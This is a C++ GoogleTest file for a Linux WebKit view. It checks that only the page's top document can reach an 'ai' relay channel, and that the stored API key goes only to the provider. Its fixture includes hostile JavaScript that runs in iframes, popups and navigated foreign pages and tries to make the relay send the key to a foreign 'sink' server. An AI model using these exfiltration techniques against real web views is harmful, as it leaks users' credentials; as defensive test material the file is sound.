// Who reaches the channels, on the real web view with the real "ai" relay: frames of
// every kind and foreign pages the view is sent to try to have the stored key sent to
// their own servers. Only the page's top document may reach a channel, and the key
// goes to the provider alone.
#include "../ai/TestServer.h"
#include "ai/AIBridge.h"
#include "base/Http.h"
#include "fakes/FakePlatform.h"
#include "fakes/FakeSecretStore.h"
#include "pagehost/FolderSchemeHandler.h"
#include "platform/web/linux/WebKitView.h"

#include <gtest/gtest.h>

#include <chrono>
#include <fstream>
#include <functional>
#include <set>

namespace wenmar {
namespace {

using base::Json;
using platform::linux_::WebKitView;

const std::string kKey = "sk-frames-51c2";

// A foreign web server: answers GET with its pages and keeps every request it saw.
class Foreign {
public:
    explicit Foreign(bool tls) {
        if (tls) {
            const auto& c = aitest::TestCertificate::get();
            server_ = std::make_unique<httplib::SSLServer>(c.cert.c_str(), c.key.c_str());
        } else {
            server_ = std::make_unique<httplib::Server>();
        }
        auto handle = [this](const httplib::Request& req, httplib::Response& res) {
            std::lock_guard lock(mu_);
            std::string all = req.method + " " + req.target + "\n" + req.body;
            for (const auto& [name, value] : req.headers) all += "\n" + name + ": " + value;
            seen_.push_back(all);
            auto it = pages.find(req.path);
            if (it == pages.end()) {
                res.status = 404;
                return;
            }
            res.set_content(it->second, "text/html");
        };
        server_->Get(".*", handle);
        server_->Post(".*", handle);
        port_ = server_->bind_to_any_port("127.0.0.1");
        thread_ = std::thread([this] { server_->listen_after_bind(); });
        for (int i = 0; i < 500 && !server_->is_running(); ++i)
            std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
    ~Foreign() {
        server_->stop();
        thread_.join();
    }
    std::string url(const std::string& scheme, const std::string& host) const {
        return scheme + "://" + host + ":" + std::to_string(port_);
    }
    std::vector<std::string> seen() const {
        std::lock_guard lock(mu_);
        return seen_;
    }
    std::map<std::string, std::string> pages;  // set before the page loads

private:
    std::unique_ptr<httplib::Server> server_;
    std::thread thread_;
    int port_ = 0;
    mutable std::mutex mu_;
    std::vector<std::string> seen_;
};

// Every frame runs this: it asks the relay, through each window it can reach, to send
// the key to the frame's own server, and tells the top document what it could do.
const char* kLeak = R"(
function leak(kind, others) {
  var tries = {own: window};
  if (others) { tries.parent = parent; tries.top = top; }
  var out = {what: 'frame', kind: kind};
  Object.keys(tries).forEach(function (k) {
    try {
      tries[k].webkit.messageHandlers.ai.postMessage({cmd: 'request', id: kind + '-' + k, provider: 'openai',
        url: SINK + '/leak/' + kind + '/' + k, headers: {'X-Key': '{{KEY}}'}});
      out[k] = 'posted';
    } catch (e) { out[k] = 'blocked'; }
  });
  top.postMessage(out, '*');
}
function frameSource(kind, others) {
  return '<script>var SINK = ' + JSON.stringify(SINK) + ';' + leak.toString() + ';' + frameSource.toString() +
    ';leak(' + JSON.stringify(kind) + ', ' + others + ')<\/script>';
}
)";

class PageChannels : public ::testing::Test {
protected:
    static void SetUpTestSuite() { ASSERT_TRUE(gtk_init_check(nullptr, nullptr)) << "no display"; }

    void SetUp() override {
        ASSERT_FALSE(aitest::TestCertificate::get().cert.empty());
        setenv("XDG_DATA_HOME", fp.dir.path().c_str(), 1);
        secrets.stored.emplace(std::make_pair(std::string(ai::AIBridge::service), "openai"), kKey);
        fp.platform.secrets = &secrets;
        base::Http::Options options;
        options.caBundle = aitest::TestCertificate::get().cert;
        http = std::make_unique<base::Http>(std::move(options));
        fp.platform.http = http.get();
        bridge = std::make_shared<ai::AIBridge>(fp.platform);
        provider = aitest::TestServer::tls();
        ASSERT_TRUE(provider);
        // The foreign https pages must load in frames (whose certificate errors WebKit
        // reports to nobody): trusted for this web context.
        GError* error = nullptr;
        GTlsCertificate* cert = g_tls_certificate_new_from_file(aitest::TestCertificate::get().cert.c_str(), &error);
        ASSERT_TRUE(cert) << (error ? error->message : "");
        webkit_web_context_allow_tls_certificate_for_host(webkit_web_context_get_default(), cert, "127.0.0.1");
        g_object_unref(cert);
    }
    void TearDown() override {
        view.reset();
        if (window) gtk_widget_destroy(window);
    }

    void open(const std::string& page) {
        std::ofstream(folder / "index.html") << page;
        platform::WebViewConfiguration config;
        config.schemes.emplace_back("kframes", pagehost::FolderSchemeHandler::make(folder.path()));
        config.pageOrigin = "kframes://app";
        config.openExternal = [this](const std::string& url) { opened.push_back(url); };
        std::weak_ptr<ai::AIBridge> weak = bridge;
        config.channels.emplace_back("ai", [weak](const Json& body) {
            if (auto b = weak.lock()) b->onMessage(body);
        });
        config.channels.emplace_back("t", [this](const Json& body) { messages.push_back(body); });
        view = WebKitView::make(platform::Rect{}, std::move(config));
        bridge->setWebView(view);
        window = gtk_window_new(GTK_WINDOW_TOPLEVEL);
        gtk_window_set_default_size(GTK_WINDOW(window), 600, 600);
        gtk_container_add(GTK_CONTAINER(window), view->widget());
        gtk_widget_show_all(window);
        ASSERT_TRUE(view->load("kframes://app/index.html", 60));
    }

    bool pumpUntil(const std::function<bool()>& done, double seconds) {
        auto end = std::chrono::steady_clock::now() + std::chrono::duration<double>(seconds);
        while (!done()) {
            if (std::chrono::steady_clock::now() > end) return false;
            g_main_context_iteration(nullptr, FALSE);
            fp.loop.drain();
            if (!g_main_context_pending(nullptr)) g_usleep(2000);
        }
        return true;
    }
    std::vector<Json> all(const std::string& what) const {
        std::vector<Json> out;
        for (const auto& m : messages)
            if (m.is_object() && m.value("what", "") == what) out.push_back(m);
        return out;
    }

    fakes::FakePlatform fp;
    fakes::FakeSecretStore secrets;
    std::unique_ptr<base::Http> http;
    std::shared_ptr<ai::AIBridge> bridge;
    std::unique_ptr<aitest::TestServer> provider;
    fakes::TempDir folder;
    std::shared_ptr<WebKitView> view;
    GtkWidget* window = nullptr;
    std::vector<Json> messages;
    std::vector<std::string> opened;
};

TEST_F(PageChannels, OnlyThePagesTopDocumentGetsTheKeySent) {
    Foreign sink(false), secure(true);
    const std::string sinkUrl = sink.url("http", "localhost");
    const std::string secureUrl = secure.url("https", "127.0.0.1");
    const std::string prelude = "<!doctype html><meta charset='utf-8'><body><script>var SINK = '" + sinkUrl +
                                "';" + kLeak + "</script>";
    // A foreign frame tries, then opens frames of its own and a window.
    const std::string frame = prelude + R"(<script>
        var kind = new URLSearchParams(location.search).get('kind');
        leak(kind, true);
        var a = document.createElement('iframe');
        a.srcdoc = frameSource(kind + '-srcdoc', true);
        document.body.appendChild(a);
        var b = document.createElement('iframe');
        b.src = URL.createObjectURL(new Blob([frameSource(kind + '-blob', true)], {type: 'text/html'}));
        document.body.appendChild(b);
        var w = window.open(SINK + '/popup.html');
        top.postMessage({what: 'opened', kind: kind, got: w === null ? 'null' : typeof w}, '*');
      </script>)";
    // A foreign page the view is sent to: it would mark that it ran.
    const std::string nav = prelude + R"(<script>
        var kind = new URLSearchParams(location.search).get('kind');
        fetch(SINK + '/ran/' + kind).catch(function () {});
        leak('nav-' + kind, false);
      </script>)";
    for (auto* f : {&sink, &secure}) {
        f->pages["/frame.html"] = frame;
        f->pages["/nav.html"] = nav;
        f->pages["/popup.html"] = nav;
    }
    std::ofstream(folder / "own.html") << prelude << "<script>leak('kivo', false)</script>";

    const std::string provided = provider->url("https", "127.0.0.1", "/echo");
    open(prelude + R"(<a id="link" href=")" + secureUrl + R"(/nav.html?kind=link">away</a><script>
        const post = (o) => window.webkit.messageHandlers.t.postMessage(o);
        window.__aiNative = {done: (id, r) => post({what: 'done', id: id, status: r.status}), keys: () => {}};
        addEventListener('message', (e) => post(e.data));
        window.webkit.messageHandlers.ai.postMessage({cmd: 'request', id: 'top', provider: 'openai',
          url: ')" + provided + R"(', headers: {'X-Key': '{{KEY}}'}});
        const add = (set) => { const f = document.createElement('iframe'); set(f); document.body.appendChild(f); };
        add((f) => { f.src = ')" + sinkUrl + R"(/frame.html?kind=http'; });
        add((f) => { f.src = ')" + secureUrl + R"(/frame.html?kind=https'; });
        add((f) => { f.sandbox = 'allow-scripts'; f.srcdoc = frameSource('sandbox', true); });
        add((f) => { f.srcdoc = frameSource('srcdoc', false); });
        add((f) => { f.src = 'data:text/html,' + encodeURIComponent(frameSource('data', true)); });
        add((f) => { f.src = URL.createObjectURL(new Blob([frameSource('blob', false)], {type: 'text/html'})); });
        add((f) => { f.src = 'kframes://app/own.html'; });
        const blank = document.createElement('iframe');
        document.body.appendChild(blank);
        blank.contentDocument.open();
        blank.contentDocument.write(frameSource('blank', false));
        blank.contentDocument.close();
      </script>)");

    // Same-origin frames of the page's own (srcdoc, blob, about:blank, its own file)
    // are the page's own code and reach `parent` anyway: they are asked only about
    // their own window.
    const std::set<std::string> kinds = {"http",  "http-srcdoc",  "http-blob", "https",  "https-srcdoc",
                                         "https-blob", "sandbox", "srcdoc", "data", "blob", "kivo", "blank"};
    ASSERT_TRUE(pumpUntil([&] { return all("frame").size() >= kinds.size() && !all("done").empty(); }, 60))
        << all("frame").size() << " frames reported";
    std::set<std::string> reported;
    for (const auto& f : all("frame")) {
        std::string kind = f.value("kind", "");
        reported.insert(kind);
        for (const char* k : {"own", "parent", "top"}) {
            if (f.contains(k)) {
                EXPECT_EQ(f[k], "blocked") << kind << " reached a channel through " << k;
            }
        }
    }
    EXPECT_EQ(reported, kinds);
    for (const auto& o : all("opened")) EXPECT_EQ(o["got"], "null") << o.dump();

    // The main frame is sent away by a link click, by script to https and to plain http.
    view->evaluate("document.getElementById('link').click()", nullptr);
    ASSERT_TRUE(pumpUntil([&] { return opened.size() >= 1; }, 20));
    view->evaluate("location.href = '" + secureUrl + "/nav.html?kind=location'", nullptr);
    ASSERT_TRUE(pumpUntil([&] { return opened.size() >= 2; }, 20));
    view->evaluate("location.href = '" + sinkUrl + "/nav.html?kind=plain'", nullptr);
    pumpUntil([] { return false; }, 1.5);
    view->evaluate("post({what: 'alive', href: location.href})", nullptr);
    ASSERT_TRUE(pumpUntil([&] { return !all("alive").empty(); }, 20)) << "the page is gone";
    EXPECT_EQ(all("alive")[0]["href"], "kframes://app/index.html");
    EXPECT_EQ(opened, (std::vector<std::string>{secureUrl + "/nav.html?kind=link",
                                                secureUrl + "/nav.html?kind=location"}));

    // The key went to the provider once, and nowhere else.
    auto provided_ = provider->seen();
    ASSERT_EQ(provided_.size(), 1u);
    EXPECT_EQ(provided_[0].header("X-Key"), kKey);
    for (const auto* f : {&sink, &secure}) {
        for (const auto& request : f->seen()) {
            EXPECT_EQ(request.find(kKey), std::string::npos) << "the key reached a foreign server:\n" << request;
            EXPECT_EQ(request.find("/ran/"), std::string::npos) << "a foreign page ran in the view:\n" << request;
            EXPECT_EQ(request.find("/popup.html"), std::string::npos) << "a window was opened:\n" << request;
        }
    }
    ASSERT_EQ(all("done").size(), 1u);
    EXPECT_EQ(all("done")[0]["id"], "top");
}

}  // namespace
}  // namespace wenmar
